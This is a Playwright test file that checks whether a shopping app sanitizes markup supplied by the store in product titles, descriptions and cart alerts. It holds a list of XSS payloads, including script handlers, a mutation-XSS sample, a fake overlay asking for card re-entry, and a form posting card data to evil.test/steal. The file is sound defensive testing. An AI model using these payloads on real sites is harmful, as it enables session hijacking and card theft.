/*
 * Places one piece of markup at a time in a product's name, its description and the refusal of the
 * add-to-cart request, then checks where it appears. `showPayload` scripts the store, opens the
 * app and the product, and hands back measurements taken before the product screen opened; the
 * tests compare against them afterwards. The looped tests show that harmful samples neither run,
 * load anything remote nor leave their box, the others that plain formatting survives and links
 * open outside the app.
 */
import { expect, test, type Locator, type Page } from '@playwright/test';
import { current, history, openApp } from './support/app.ts';
import { openProductScreen, productScript } from './support/cart.ts';
import { product } from './support/fixtures.ts';
import { ok, refused, scriptStore } from './support/store.ts';

// Store markup shown as a product title, a product description and an alert: what it
// may carry is text formatting, never script, styles of the app, forms or frames.

const ran = 'window.__ran=1';
/**
 * The samples are built to leave traces: scripts and handlers set `window.__ran`, remote addresses
 * share the host evil.test, and styles move or cover the page. The 'mutation' sample relies on
 * nesting that a second parse may rebuild differently, which can turn text inside the style
 * element into a live picture with a handler.
 */
const payloads: [string, string][] = [
  ['script element', `<script>${ran}</script>شفاه`],
  ['error handler', `<img src=x onerror="${ran}">شفاه`],
  ['svg load handler', `<svg onload="${ran}"><circle r="4"/></svg>شفاه`],
  ['toggle handler', `<details open ontoggle="${ran}"><summary>x</summary></details>شفاه`],
  ['script address', `<a href="javascript:${ran}">شفاه</a><img src="javascript:${ran}">`],
  ['mutation', `<math><mtext><table><mglyph><style><img src=x onerror="${ran}"></style></mglyph></table></mtext></math>شفاه`],
  ['style element', '<style>.navbar,.view-main{display:none!important}body{background:url(http://evil.test/b.png)}</style>شفاه'],
  [
    'fixed overlay',
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">تنبيه: أعد إدخال بطاقتك</div>',
  ],
  ['pulled upwards', '<div style="margin-top:-600px;transform:translateY(-300px)">شفاه</div>'],
  ['framework classes', '<div class="popup modal-in" style="display:block">نافذة</div><div class="panel-backdrop">x</div>'],
  [
    'card form',
    '<form action="http://evil.test/steal" method="post"><input name="card"><select><option>1</option></select><textarea></textarea><button>ادفع</button></form>',
  ],
  ['frames', '<iframe src="http://evil.test/"></iframe><embed src="http://evil.test/e"><object data="http://evil.test/o"></object>شفاه'],
  [
    'page head parts',
    '<meta http-equiv="refresh" content="0;url=http://evil.test/"><base href="http://evil.test/"><link rel="stylesheet" href="http://evil.test/x.css">شفاه',
  ],
  ['remote style picture', '<span style="background-image:url(http://evil.test/t.png);color:red">شفاه</span>'],
  ['data picture', '<img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22/%3E">شفاه'],
  ['app actions', '<a href="#" data-action="logout" data-contact>شفاه</a>'],
];

const formControls = 'form, input, button, select, textarea, iframe, embed, object, style, meta, base, link, script, svg';

// What store markup could bring in to restyle or redirect the page, counted where it would land: the
// body (the build's own style sheets and preloads come and go in the head as the later screens load).
const headParts = (page: Page) => page.evaluate(() => document.body.querySelectorAll('style, meta, base, link').length);

async function showPayload(page: Page, payload: string) {
  const evilRequests: string[] = [];
  // The listener is added before the app opens and keeps filling the same array after this
  // function has returned, so callers also see requests caused by their own taps.
  page.on('request', (request) => {
    if (request.url().includes('evil.test')) evilRequests.push(request.url());
  });
  // The cart refusal carries the payload too; tapping add-to-cart later brings it up as an alert.
  await scriptStore(
    page,
    productScript(ok(product(42, { product_description: { 1: { name: payload, description: payload } } })), {
      'POST rest/cart/cart': refused(payload),
    }),
  );
  const probe = await openApp(page);
  // Measured before the payload's own screen opens; later, an already displaced bar would become
  // the yardstick.
  const navbarBefore = await page.locator('.page-current .navbar').boundingBox();
  const headBefore = await headParts(page);
  await openProductScreen(page);
  const screen = current(page, 'product-page');
  // The screen's opening slide ends before the first tap.
  await expect.poll(() => screen.locator('.navbar').boundingBox()).toEqual(navbarBefore);
  // Taps without Playwright's scrolling into view, which would move the page itself.
  await screen.locator('.description-header').dispatchEvent('click');
  return { evilRequests, probe, navbarBefore, headBefore, screen };
}

// Every box of the text lies inside the text's own box. Inline runs are left out:
// their height follows the typeface's line metrics, and nothing can move them out.
async function staysInside(box: Locator): Promise<string[]> {
  return box.evaluate((root) => {
    const outer = root.getBoundingClientRect();
    return [...root.querySelectorAll('*')]
      .filter((el) => {
        if (getComputedStyle(el).display === 'inline') return false;
        const r = el.getBoundingClientRect();
        // An undisplayed element reports a rectangle of zeros at the page's corner and would look
        // as if it had left the box.
        if (r.width === 0 && r.height === 0) return false;
        // One pixel is allowed for fractional layout: with the box's left edge at 16, a child at
        // 15.4 passes and one at 14.8 is reported.
        return r.top < outer.top - 1 || r.left < outer.left - 1 || r.right > outer.right + 1 || r.bottom > outer.bottom + 1;
      })
      .map((el) => el.outerHTML.slice(0, 80));
  });
}

async function expectContained(page: Page, box: Locator, navbarBefore: unknown): Promise<void> {
  expect(await box.locator(formControls).count()).toBe(0);
  expect(await staysInside(box)).toEqual([]);
  const navbar = page.locator('.page-current .navbar');
  // Visibility comes first because a hidden bar has a null bounding box, and null would equal a
  // null measured before.
  await expect(navbar).toBeVisible();
  expect(await navbar.boundingBox()).toEqual(navbarBefore);
}

test.describe('store markup', () => {
  for (const [name, payload] of payloads) {
    test(`${name}: runs nothing and stays in its box as title, description and alert`, async ({ page }) => {
      const { evilRequests, navbarBefore, headBefore, screen } = await showPayload(page, payload);
      // The description must be unfolded first: `staysInside` skips boxes without size and could
      // find nothing to measure in a closed one.
      await expect(screen.locator('.description-body')).toBeVisible();
      await expectContained(page, screen.locator('.product-name'), navbarBefore);
      await expectContained(page, screen.locator('.description-body'), navbarBefore);
      expect(await headParts(page)).toBe(headBefore);

      await screen.locator('.add-to-cart').dispatchEvent('click');
      const alertText = page.locator('.dialog.modal-in .dialog-text');
      await expect(alertText).toBeVisible();
      await expectContained(page, alertText, navbarBefore);
      // Searches the whole page, since the 'framework classes' sample could bring up a popup
      // outside the checked boxes.
      expect(await page.locator('.popup, .panel-backdrop.backdrop-in').count()).toBe(0);

      // Read at the end, after title, description and alert have all had the chance to fire a
      // handler.
      expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
      expect(evilRequests).toEqual([]);
      await expect(current(page, 'product-page')).toBeVisible();
    });
  }

  test('formatting, lists, tables, pictures and links stay', async ({ page }) => {
    const rich =
      '<p><b>ناعم</b> <i>وثابت</i> <span style="color: red; position: absolute">أحمر</span></p><ul><li>أول</li></ul>' +
      '<table><tr><td>حجم</td></tr></table><br><img src="https://img.test/d.png" alt="صورة"><a href="https://shop.example/offer">عرض</a>';
    const { screen } = await showPayload(page, rich);
    const body = screen.locator('.description-body');
    await expect(body.locator('b')).toHaveText('ناعم');
    await expect(body.locator('i')).toHaveText('وثابت');
    // Cleaning works per style property: `color` stays and `position: absolute` from the same
    // attribute is gone.
    await expect(body.locator('span')).toHaveAttribute('style', 'color: red');
    await expect(body.locator('ul li')).toHaveText('أول');
    await expect(body.locator('table td')).toHaveText('حجم');
    await expect(body.locator('br')).toHaveCount(1);
    await expect(body.locator('img')).toHaveAttribute('src', 'https://img.test/d.png');
    await expect(body.locator('a')).toHaveAttribute('href', 'https://shop.example/offer');
  });

  test("a link tap opens the phone's browser and leaves the app where it was", async ({ page }) => {
    // The same two links appear in title, description and alert, so the taps below cover one place
    // each: the full address in the description, the relative one in the title, the full one again
    // in the alert.
    const link = '<a href="https://shop.example/offer">عرض</a> <a href="/cart/">السلة</a>';
    const { probe, screen } = await showPayload(page, link);
    const address = page.url();
    const screens = await history(page);

    await screen.locator('.description-body a', { hasText: 'عرض' }).click();
    await screen.locator('.product-name a', { hasText: 'السلة' }).click();
    // Still one entry after two taps: the relative link /cart/ opens nothing.
    expect(probe.opened).toEqual(['https://shop.example/offer']);

    await screen.locator('.add-to-cart').click();
    await page.locator('.dialog.modal-in .dialog-text a', { hasText: 'عرض' }).click();
    expect(probe.opened).toEqual(['https://shop.example/offer', 'https://shop.example/offer']);

    expect(page.url()).toBe(address);
    await expect(current(page, 'product-page')).toBeVisible();
    // An unchanged address alone would not rule out a screen pushed inside the app, so the screen
    // history is compared as well.
    expect(await history(page)).toEqual(screens);
  });
});
